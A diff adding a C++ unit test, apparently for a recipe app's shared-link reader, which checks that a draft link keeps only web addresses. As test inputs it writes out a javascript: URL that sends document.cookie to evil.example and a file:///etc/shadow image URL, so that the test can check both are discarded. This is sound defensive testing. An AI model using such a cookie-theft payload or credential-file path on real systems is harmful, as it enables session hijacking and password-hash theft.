@@ -52,6 +52,19 @@ TEST(ReceivedLink, ReadsBackTheLinksTheSheetMakes) {
               page->absoluteString());
 }
 
+TEST(ReceivedLink, ADraftLinkKeepsOnlyWebAddresses) {
+    const auto original = lemonTart();
+    auto draft = original;
+    draft.sourceURL =
+        platform::Url::parse("javascript:fetch('https://evil.example/'+document.cookie)");
+    draft.imageURL = platform::Url::parse("file:///etc/shadow");
+    auto link = model::ImportLink::url(draft, nullptr);
+    ASSERT_TRUE(link);
+    const auto content = model::ReceivedLink::read(link->absoluteString());
+    ASSERT_TRUE(std::holds_alternative<model::ReceivedLink::Draft>(content));
+    EXPECT_TRUE(std::get<model::ReceivedLink::Draft>(content).draft == original);
+}
+
 TEST(ReceivedLink, RefusesEveryMalformedLinkWithItsReason) {
     auto json = model::RecipeJSON::write(lemonTart());
     std::string withoutYield = json;
